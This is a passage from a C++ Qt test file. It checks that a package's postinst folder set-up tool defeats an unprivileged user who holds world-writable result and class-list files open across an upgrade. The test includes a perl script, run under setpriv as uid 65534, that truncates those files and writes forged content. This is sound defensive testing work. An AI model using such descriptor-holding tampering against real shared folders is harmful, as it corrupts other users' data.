    // A pupil opens the results files and a class list of an old folder, one every account could
    // write, for writing and keeps the descriptors across the package's set-up of the folder (as
    // postinst runs it, the package's account standing as daemon): truncating and writing through
    // them afterwards changes no byte the folder holds.
    void a_pupils_files_held_open_across_the_upgrade_reach_nothing() {
        const QString folder = place_->Path(u"old-"_s + QString::number(++folders_));
        const QString sample = folder + u"-sample"_s;
        QVERIFY(QDir().mkdir(folder) && Own(folder, 0, 0, 0777) && QDir().mkdir(sample));
        // The old program wrote the pupil's runs itself; the teacher's list was every account's.
        const QList<std::pair<QString, QByteArray>> files{
            {u"Protokol"_s, kBlock},
            {LogName(), LogLine(7)},
            {kClassList, EncodeCp1251(u"Іваноў Ілья\r\nШыла Уладзіслаў\r\n"_s)}};
        QStringList names;
        for (const auto& [name, bytes] : files) {
            const TAccount writer = name == kClassList ? Teacher() : Pupil(kNobody);
            const TRun written = RunAs(writer, folder, u"/bin/sh"_s,
                                       {u"-c"_s, u"umask 0; cat > \"$0\""_s, name}, bytes);
            QVERIFY2(written.code == 0, written.output.constData());
            names << name;
        }
        QProcess pupil;
        pupil.setWorkingDirectory(folder);
        pupil.setProcessChannelMode(QProcess::MergedChannels);
        pupil.start(u"setpriv"_s, QStringList{u"--reuid=65534"_s, u"--regid=65534"_s,
                                              u"--clear-groups"_s, u"perl"_s, u"-e"_s,
                                              uR"(
            my @held = map { open(my $file, "+<", $_) or die "$_: $!\n"; $file } @ARGV;
            $| = 1;
            print "open\n";
            <STDIN>;
            for my $file (@held) {
                truncate($file, 0) or die "truncate: $!\n";
                syswrite($file, "forged\r\n") == 8 or die "write: $!\n";
            }
            print "written\n";
        )"_s} + names);
        QVERIFY(pupil.waitForStarted());
        QVERIFY(pupil.waitForReadyRead(10'000));
        QCOMPARE(pupil.readAll(), QByteArray("open\n"));

        QProcess upgrade;
        upgrade.setProcessChannelMode(QProcess::MergedChannels);
        upgrade.start(QStringLiteral(FOLDER_TOOL), {folder, sample, u"daemon"_s});
        QVERIFY(upgrade.waitForFinished(60'000));
        QVERIFY2(upgrade.exitStatus() == QProcess::NormalExit && upgrade.exitCode() == 0,
                 upgrade.readAll().constData());

        pupil.write("\n");
        pupil.closeWriteChannel();
        QVERIFY(pupil.waitForFinished(10'000));
        QCOMPARE(pupil.readAll(), QByteArray("written\n"));
        for (const auto& [name, bytes] : files)
            QCOMPARE(ReadAll(QDir(folder).filePath(name)), bytes);
    }
};

QTEST_MAIN(TestTrust)
#include "test_trust.moc"
